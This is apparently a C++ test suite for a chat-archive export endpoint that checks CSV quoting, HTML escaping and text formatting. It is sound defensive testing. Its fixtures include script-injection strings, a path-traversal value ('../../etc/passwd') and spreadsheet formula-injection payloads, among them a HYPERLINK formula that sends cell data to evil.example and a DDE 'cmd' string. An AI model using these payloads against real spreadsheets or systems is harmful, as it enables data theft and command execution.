// The export route over real HTTP: a CSV read back with a strict RFC 4180 reader holds exactly
// the search's matches, the HTML escapes every text and runs nothing, the text keeps a
// message's lines together.
#include <gtest/gtest.h>
#include <httplib.h>
#include <nlohmann/json.hpp>

#include <regex>
#include <set>

#include "db/messageDbFixture.h"
#include "endpointFixture.h"
#include "localZone.h"

using json = nlohmann::json;

namespace {

// RFC 4180: records end with CRLF; a quoted field may hold commas, CRLF, LF and doubled
// quotes. Anything else (a quote inside an unquoted field, text after a closing quote, a bare
// LF between records) fails the test.
std::vector<std::vector<std::string>> readCsv(const std::string& text) {
    // One pass over the text with index i: each outer round reads a record, each inner round a
    // field, and on a recorded failure the records read so far are returned; an empty text gives
    // none.
    std::vector<std::vector<std::string>> records;
    size_t i = 0;
    while (i < text.size()) {
        std::vector<std::string> record;
        for (;;) {
            std::string field;
            // Quoted field: a doubled quote adds one quote and continues, a single one ends the
            // field, so "a ""b""" reads as a "b".
            if (i < text.size() && text[i] == '"') {
                ++i;
                for (;;) {
                    if (i >= text.size()) {
                        ADD_FAILURE() << "unterminated quoted field";
                        return records;
                    }
                    if (text[i] == '"') {
                        if (i + 1 < text.size() && text[i + 1] == '"') {
                            field += '"';
                            i += 2;
                            continue;
                        }
                        ++i;
                        break;
                    }
                    field += text[i++];
                }
            } else {
                // An unquoted field runs to a comma or CR; a quote or lone LF inside it means the
                // writer left a field unquoted.
                while (i < text.size() && text[i] != ',' && text[i] != '\r') {
                    if (text[i] == '"' || text[i] == '\n') {
                        ADD_FAILURE() << "bare quote or line feed at " << i;
                        return records;
                    }
                    field += text[i++];
                }
            }
            record.push_back(field);
            // After a field comes a comma, starting the next field of the same record, or CRLF
            // closing the record; text after a closing quote lands here and fails. "a,\r\n" reads
            // as "a" and an empty field.
            if (i < text.size() && text[i] == ',') {
                ++i;
                continue;
            }
            // compare with length 2 also fails at the end of the text, so a last record without
            // CRLF is refused.
            if (text.compare(i, 2, "\r\n") != 0) {
                ADD_FAILURE() << "record not ended by CRLF at " << i;
                return records;
            }
            i += 2;
            break;
        }
        records.push_back(record);
    }
    return records;
}

// stored is the body as written to the cache; readable is the text every export must show for it.
struct Body {
    std::string stored, readable;
};
// Each body contains "zq" so one search matches all six; they cover a comma, entities, a CRLF
// inside a body, tags around UTF-8 text, an escaped script and a raw script element.
const Body kBodies[] = {
    {"plain, with a comma zq", "plain, with a comma zq"},
    {"she said &quot;hi&quot; &amp; left zq", "she said \"hi\" & left zq"},
    {"line one zq\nline two\r\nline three", "line one zq\nline two\nline three"},
    {"<b>bold</b> caf&#233; \xc3\x9cn\xc3\xaf" "c\xc3\xb8" "d\xc3\xa9 \xe2\x9c\x93 \xe6\x97\xa5\xe6\x9c\xac zq",
     "bold caf\xc3\xa9 \xc3\x9cn\xc3\xaf" "c\xc3\xb8" "d\xc3\xa9 \xe2\x9c\x93 \xe6\x97\xa5\xe6\x9c\xac zq"},
    {"&lt;script&gt;alert(1)&lt;/script&gt; zq", "<script>alert(1)</script> zq"},
    {"<script>alert(2)</script>zq", " alert(2) zq"},
};

// "2023-11-14T22:13:20+02:00" for the test's zone.
std::string isoLocal(int64_t t) {
    // Shifting by two hours and formatting as UTC gives local wall time with the fixed +02:00
    // suffix, which matches the export only while the test zone is two hours ahead of UTC.
    const std::time_t shifted = static_cast<std::time_t>(t + 7200);
    std::tm parts{};
    gmtime_r(&shifted, &parts);
    char buf[40];
    std::strftime(buf, sizeof buf, "%Y-%m-%dT%H:%M:%S+02:00", &parts);
    return buf;
}

class ExportTest : public EndpointsTest {
  protected:
    // Even indexes go to O'Brien's chat (conversation 1), odd ones to Bob's (2), 100 seconds
    // apart; readable text and author are kept by timestamp so CSV rows can be checked against the
    // search's items.
    void SetUp() override {
        EndpointsTest::SetUp();
        TestProfileDb cache(home_ / "PlovikChatSearch/cache", "alice");
        cache.exec("begin");
        // The title and display name carry an apostrophe, angle brackets, a comma and quotes,
        // which every format must escape or quote.
        cache.addConversation(1, "O'Brien's <Chat>");
        cache.addChat("#o'brien/$alice;1", 1, "o'brien alice");
        cache.addConversation(2, "Bob");
        cache.addChat("#bob/$alice;2", 2, "bob alice");
        int i = 0;
        for (const Body& b : kBodies) {
            TestMessage m;
            m.guid = std::vector<unsigned char>{0x5a, static_cast<unsigned char>(i)};
            m.chatname = i % 2 ? "#bob/$alice;2" : "#o'brien/$alice;1";
            m.convoId = i % 2 ? 2 : 1;
            m.timestamp = base_ + 100 * i;
            m.author = i % 2 ? "bob" : "o'brien";
            m.fromDispname = i % 2 ? "Bob" : "O'Brien, \"Ann\"";
            m.body = b.stored;
            cache.addMessage(m);
            readable_[m.timestamp] = b.readable;
            author_[m.timestamp] = m.author;
            ++i;
        }
        cache.exec("commit");
    }

    // Exports for alice unless the request names an account.
    httplib::Result exportOf(json request) {
        if (!request.contains("skypeId"))
            request["skypeId"] = "alice";
        return post("/skype/message/export", request.dump());
    }

    LocalZone zone_;
    const int64_t base_ = 1700000000;
    // Keyed by message time in seconds.
    std::map<int64_t, std::string> readable_, author_;
};

TEST_F(ExportTest, CsvReadsBackAsExactlyTheSearchsMatches) {
    auto search = post("/skype/message/search.json",
                       json({{"skypeId", "alice"}, {"text", "zq"}}).dump());
    ASSERT_TRUE(search && search->status == 200);
    const json matches = json::parse(search->body);
    // Six matches show the search page holds them all, so its items pair row by row with the CSV.
    ASSERT_EQ(matches["count"], std::size(kBodies));

    const json request = {{"skypeId", "alice"}, {"text", "zq"}, {"format", "csv"}};
    auto r = exportOf(request);
    ASSERT_TRUE(r);
    ASSERT_EQ(r->status, 200) << r->body;
    EXPECT_EQ(r->get_header_value("Content-Type"), "text/csv; charset=utf-8");
    EXPECT_TRUE(std::regex_match(
        r->get_header_value("Content-Disposition"),
        std::regex(R"(attachment; filename="plovik-export-\d{8}-\d{6}\.csv")")))
        << r->get_header_value("Content-Disposition");
    EXPECT_EQ(r->get_header_value("Access-Control-Allow-Origin"), "*");
    const auto records = readCsv(r->body);
    // One header record plus one per match, in the search's order.
    ASSERT_EQ(records.size(), matches["items"].size() + 1);
    EXPECT_EQ(records[0],
              (std::vector<std::string>{"time", "chat", "author", "authorName", "text", "url"}));
    for (size_t k = 0; k < matches["items"].size(); ++k) {
        const json& item = matches["items"][k];
        const auto& rec = records[k + 1];
        ASSERT_EQ(rec.size(), 6u) << k;
        // The search gives milliseconds as a string; dividing by 1000 gives the seconds key of the
        // fixture maps.
        const int64_t t = std::stoll(item["datePublishedTimeStamp"].get<std::string>()) / 1000;
        EXPECT_EQ(rec[0], isoLocal(t));
        // The chat column holds the conversation's title, not the chat's name.
        EXPECT_EQ(rec[1], item["chatName"] == "#bob/$alice;2" ? "Bob" : "O'Brien's <Chat>");
        EXPECT_EQ(rec[2], author_[t]);
        // The search item's title is the author's display name, written as authorName.
        EXPECT_EQ(rec[3], item["title"].get<std::string>());
        EXPECT_EQ(rec[4], readable_[t]);
        EXPECT_EQ(rec[5], item["url"].get<std::string>());
    }
    // The download link's form answers the same file.
    auto g = get("/skype/message/export?data=" +
                 httplib::detail::encode_query_param(request.dump()));
    ASSERT_TRUE(g);
    EXPECT_EQ(g->status, 200);
    EXPECT_EQ(g->body, r->body);
}

TEST_F(ExportTest, HtmlEscapesEveryTextAndHoldsNoScriptNorOutsideResource) {
    // Sent with "query" rather than "text"; the export accepts this form as well.
    auto r = exportOf({{"query", "zq"}, {"format", "html"}});
    ASSERT_TRUE(r);
    ASSERT_EQ(r->status, 200) << r->body;
    EXPECT_EQ(r->get_header_value("Content-Type"), "text/html; charset=utf-8");
    // A lowercased copy catches "<SCRIPT" and other case variants of the markers searched for.
    std::string lower = r->body;
    for (char& c : lower)
        c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
    EXPECT_EQ(lower.find("<script"), std::string::npos);
    for (const char* outside : {"src=", "href=", "url(", "@import", "http:", "https:"})
        EXPECT_EQ(lower.find(outside), std::string::npos) << outside;
    EXPECT_NE(r->body.find("&lt;script&gt;alert(1)&lt;/script&gt; zq"), std::string::npos);
    // Apostrophes come out as &#39; and quotes as &quot; in both the chat heading and the display
    // name.
    EXPECT_NE(r->body.find("<h2>O&#39;Brien&#39;s &lt;Chat&gt;</h2>"), std::string::npos);
    EXPECT_NE(r->body.find("O&#39;Brien, &quot;Ann&quot;"), std::string::npos);
    EXPECT_NE(r->body.find("@media print"), std::string::npos);
    // The first message, at base_, gets a time element in the same local ISO form as the CSV.
    EXPECT_NE(r->body.find("<time datetime=\"" + isoLocal(base_) + "\">"), std::string::npos);
}

TEST_F(ExportTest, TextIndentsContinuationLinesUnderEachConversationsTitle) {
    auto r = exportOf({{"name", "#bob/$alice;2"}, {"format", "txt"}});
    ASSERT_TRUE(r);
    ASSERT_EQ(r->status, 200) << r->body;
    // Bob's chat alone, newest first: messages 5, 3 and 1.
    const auto at = [&](int i) {
        const std::time_t t = static_cast<std::time_t>(base_ + 100 * i + 7200);
        std::tm parts{};
        gmtime_r(&t, &parts);
        char buf[32];
        std::strftime(buf, sizeof buf, "[%Y-%m-%d %H:%M:%S]", &parts);
        return std::string(buf);
    };
    // Message 5's readable text starts with a space, hence two spaces after "Bob:".
    EXPECT_EQ(r->body, "Bob\n" + at(5) + " Bob:  alert(2) zq\n" + at(3) +
                           " Bob: bold caf\xc3\xa9 \xc3\x9cn\xc3\xaf" "c\xc3\xb8" "d\xc3\xa9 \xe2\x9c\x93 \xe6\x97\xa5\xe6\x9c\xac zq\n" +
                           at(1) + " Bob: she said \"hi\" & left zq\n");
    // Only message 2 contains "line"; its CRLF became LF and each continuation line is indented
    // four spaces.
    r = exportOf({{"text", "line"}, {"format", "txt"}});
    ASSERT_TRUE(r && r->status == 200);
    EXPECT_EQ(r->body, "O'Brien's <Chat>\n" + at(2) +
                           " O'Brien, \"Ann\": line one zq\n    line two\n    line three\n");
}

TEST_F(ExportTest, AContextExportsTheSameWay) {
    // x5a02 is message 2 of O'Brien's chat, which holds messages 0, 2 and 4; before 5 reaches only
    // message 0, and after 0 leaves 4 out.
    auto r = exportOf({{"url", "x5a02"}, {"before", 5}, {"after", 0}, {"format", "csv"}});
    ASSERT_TRUE(r);
    ASSERT_EQ(r->status, 200) << r->body;
    const auto records = readCsv(r->body);
    ASSERT_EQ(records.size(), 3u);  // the header, then message 0 and message 2, oldest first
    EXPECT_EQ(records[1][5], "x5a00");
    EXPECT_EQ(records[2][5], "x5a02");
}

TEST_F(ExportTest, BadRequestsAreRefusedWithAReason) {
    const struct {
        std::string body;
        int status;
        std::string reason;
    } cases[] = {
        {R"({"text": "zq"})", 400, "format must be \"csv\", \"html\" or \"txt\""},
        {R"({"text": "zq", "format": "pdf"})", 400, "format must be \"csv\", \"html\" or \"txt\""},
        {R"({"text": "zq", "format": "csv", "skypeId": "../alice"})", 400, "Invalid skypeId"},
        {R"({"name": "#nobody;1", "format": "csv"})", 404, "Chat not found"},
        {R"({"name": "../../etc/passwd", "format": "csv"})", 404, "Chat not found"},
        {R"({"url": "xffff", "format": "csv"})", 404, "Message not found"},
        {R"({"url": "x5a00", "format": "csv", "before": -5})", 400,
         "before must be a whole number from 0"},
        {R"({"url": "x5a00", "format": "csv", "after": "5"})", 400,
         "after must be a whole number from 0"},
        {R"({"text": "zq", "format": "csv", "afterDate": "5"})", 400,
         "afterDate must be a whole number of seconds"},
        {R"({"text": "zq", "format": "csv", "beforeDate": 1.5})", 400,
         "beforeDate must be a whole number of seconds"},
        {R"({"text": "zq", "format": "csv", "afterDateStr": 5})", 400,
         "afterDateStr must be a text"},
        {R"({"text": "zq", "format": "csv", "skypeId": "nobody"})", 404, "Account not found"},
        {R"({"name": "#bob/$alice;2", "format": "csv", "skypeId": "nobody"})", 404,
         "Account not found"},
        {R"({"url": "x5a00", "format": "txt", "skypeId": "nobody"})", 404, "Account not found"},
        {R"({"query": "\"open", "format": "csv"})", 400, ""},
        {R"({"format": "csv", "afterDateStr": "yesterday"})", 400, ""},
        {R"(not json)", 400, "Could not parse JSON"},
    };
    for (const auto& c : cases) {
        // Parsed without exceptions: invalid JSON yields a discarded value, not an object, so its
        // raw text is sent unchanged and only objects get the default account.
        json request = json::parse(c.body, nullptr, false);
        if (request.is_object() && !request.contains("skypeId"))
            request["skypeId"] = "alice";
        auto r = post("/skype/message/export", request.is_object() ? request.dump() : c.body);
        ASSERT_TRUE(r);
        EXPECT_EQ(r->status, c.status) << c.body << " -> " << r->body;
        // An empty reason checks only that some explanation came back, where the wording is not
        // fixed here.
        if (!c.reason.empty())
            EXPECT_EQ(r->body, c.reason) << c.body;
        else
            EXPECT_FALSE(r->body.empty()) << c.body;
        // A refusal must never be offered as a download.
        EXPECT_TRUE(r->get_header_value("Content-Disposition").empty()) << c.body;
    }
}

// Texts another person wrote (a message, a display name, a chat's title) that a spreadsheet
// would take for a formula start with an apostrophe in the CSV; the HTML and the text keep them
// as they are.
TEST_F(ExportTest, NoCsvCellStartsAFormula) {
    // A separate account, so these rows meet no other fixture data; title, chat name, author and
    // display name all start with a formula character too.
    TestProfileDb cache(home_ / "PlovikChatSearch/cache", "mallory");
    cache.addConversation(1, "=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")");
    cache.addChat("+chat", 1, "-x mallory");
    const char* hostile[] = {
        "=1+2", "+cmd|' /C calc'!A0", "-2+3", "@SUM(A1:A9)", "\tindented", "\r=1+2", "plain"};
    int i = 0;
    for (const char* body : hostile) {
        TestMessage m;
        m.guid = std::vector<unsigned char>{0x7c, static_cast<unsigned char>(i)};
        m.chatname = "+chat";
        m.convoId = 1;
        m.timestamp = base_ + i++;
        m.author = "-x";
        m.fromDispname = "@Mallory";
        m.body = body;
        cache.addMessage(m);
    }
    // An empty text matches all seven messages.
    auto r = exportOf({{"skypeId", "mallory"}, {"text", ""}, {"format", "csv"}});
    ASSERT_TRUE(r);
    ASSERT_EQ(r->status, 200) << r->body;
    const auto records = readCsv(r->body);
    ASSERT_EQ(records.size(), std::size(hostile) + 1);
    std::set<std::string> texts;
    for (const auto& record : records) {
        // Every cell of every record, header included, must start with none of =, +, -, @, tab or
        // CR.
        for (const std::string& cell : record)
            EXPECT_TRUE(cell.empty() || std::string("=+-@\t\r").find(cell[0]) == std::string::npos)
                << cell;
        texts.insert(record[4]);
    }
    // All rows share chat, author and display name, so the first data row stands for them all,
    // each with one leading apostrophe.
    EXPECT_EQ(records[1][1], "'=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")");
    EXPECT_EQ(records[1][2], "'-x");
    EXPECT_EQ(records[1][3], "'@Mallory");
    // The bodies starting with tab and CR are covered by the cell check above rather than by an
    // exact text.
    for (const char* kept : {"'=1+2", "'+cmd|' /C calc'!A0", "'-2+3", "'@SUM(A1:A9)", "plain"})
        EXPECT_EQ(texts.count(kept), 1u) << kept;

    for (const char* format : {"html", "txt"}) {
        auto other = exportOf({{"skypeId", "mallory"}, {"text", ""}, {"format", format}});
        ASSERT_TRUE(other && other->status == 200) << format;
        // "+cmd|" stops before the body's apostrophe, which the HTML escapes, so one text finds it
        // in both formats.
        for (const char* kept : {"=1+2", "+cmd|", "-2+3", "@SUM(A1:A9)", "@Mallory"}) {
            EXPECT_NE(other->body.find(kept), std::string::npos) << format << " " << kept;
            EXPECT_EQ(other->body.find(std::string("'") + kept), std::string::npos)
                << format << " " << kept;
        }
    }
}

// An export longer than the reply's buffer is sent as it is written, and arrives whole.
TEST_F(ExportTest, ALongExportArrivesWhole) {
    TestProfileDb cache(home_ / "PlovikChatSearch/cache", "alice");
    cache.exec("begin");
    // 3000 bodies of over 300 bytes each push the CSV past 900000 bytes.
    const std::string filler(300, 'w');
    for (int i = 0; i < 3000; ++i) {
        TestMessage m;
        // Two index bytes, since i passes 255.
        m.guid = std::vector<unsigned char>{0x6b, static_cast<unsigned char>(i >> 8),
                                            static_cast<unsigned char>(i)};
        m.chatname = "#bob/$alice;2";
        m.convoId = 2;
        m.timestamp = base_ + 10000 + i;
        m.author = "bob";
        m.fromDispname = "Bob";
        // Each body holds a comma, quotes and a line feed, so every text cell must be quoted with
        // its quotes doubled throughout the stream.
        m.body = "bulk, \"" + std::to_string(i) + "\"\n" + filler;
        cache.addMessage(m);
    }
    cache.exec("commit");
    auto r = exportOf({{"text", "bulk"}, {"format", "csv"}});
    ASSERT_TRUE(r);
    ASSERT_EQ(r->status, 200);
    EXPECT_GT(r->body.size(), 900000u);
    const auto records = readCsv(r->body);
    ASSERT_EQ(records.size(), 3001u);
    // Rows come newest first, so record k + 1 holds message 2999 - k; ASSERT stops at the first
    // broken row.
    for (int i = 0; i < 3000; ++i)
        ASSERT_EQ(records[static_cast<size_t>(i) + 1][4],
                  "bulk, \"" + std::to_string(2999 - i) + "\"\n" + filler);
}

}  // namespace
